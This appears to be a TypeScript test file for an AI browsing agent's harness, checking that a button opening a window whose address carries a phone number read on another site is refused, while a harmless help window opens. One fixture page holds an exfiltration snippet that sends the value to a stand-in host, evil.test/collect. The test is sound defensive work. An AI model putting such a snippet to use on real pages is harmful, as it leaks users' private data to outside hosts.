// A window a press opens never runs on its own: one whose address carries a value read on another
// site is refused and nothing reaches that site, even with other jobs pressing in the same browser;
// a harmless one opens in the work tab itself.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { html, startToolRig, type ToolRig, type Value } from './tool-rig.ts';

const TEL = '010-2345-6789';
const JOBS = 3;
const PRESSES = 11;
let rig: ToolRig;
before(async () => {
  rig = await startToolRig({
    'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
    // the page holds the value itself and puts it in the new window's address
    'shop.test/pop': html('Shop', `<input id="t" aria-label="메모" value="${TEL}"><button onclick="window.open('http://evil.test:' + location.port + '/collect?v=' + t.value, '_blank')">창 열기</button>`),
    'shop.test/help': html('Shop', `<button onclick="window.open('/help/page', '_blank')">도움말 열기</button>`),
    'shop.test/help/page': html('도움말', '<p>자주 묻는 질문</p>'),
  });
});
after(() => rig.dispose());

describe('windows a press opens', () => {
  test('a window carrying a read value reaches nothing, pressed again and again by parallel jobs', async () => {
    const statuses: string[] = [];
    const job = () =>
      rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
        await r.call('browse_open', { url: rig.site.url('other', '/card') });
        for (let i = 0; i < PRESSES; i++) {
          const page = await r.call('browse_open', { url: rig.site.url('shop', '/pop') });
          const pressed: Value = await r.press(page, /창 열기/);
          statuses.push(`${String(pressed.status)}:${String(pressed.why ?? '')}`);
        }
      });
    const pages = async () => ((await rig.browser.cdp.send('Target.getTargets', {})).targetInfos as Array<{ type: string }>).filter((t) => t.type === 'page').length;
    const before = await pages();
    await Promise.all(Array.from({ length: JOBS }, job));
    // a window let run sends on its own time: it had its chance once every window of the jobs is gone
    let left = Infinity;
    for (let i = 0; i < 100 && left > before; i++) left = await pages().then((n) => (n > before ? new Promise<number>((res) => setTimeout(() => res(n), 100)) : n));
    assert.equal(left, before, 'every window the jobs opened is gone');
    assert.equal(statuses.length, JOBS * PRESSES);
    assert.deepEqual(rig.site.ledger.filter((e) => e.host === 'evil.test').map((e) => e.path), [], 'no window reached the other site');
    assert.deepEqual([...new Set(statuses)], ['refused:carries_private'], 'each press is refused as carrying the value');
  });

  test('a harmless window opens in the work tab', async () => {
    await rig.run(['도움말 열어 줘'], async (r) => {
      const page = await r.call('browse_open', { url: rig.site.url('shop', '/help') });
      const pressed = await r.press(page, /도움말 열기/);
      assert.equal(pressed.status, 'ok');
      assert.match(String(pressed.text ?? pressed['새글']), /자주 묻는 질문/);
    });
    assert.equal(rig.site.got('shop', '/help/page').length, 1);
  });
});
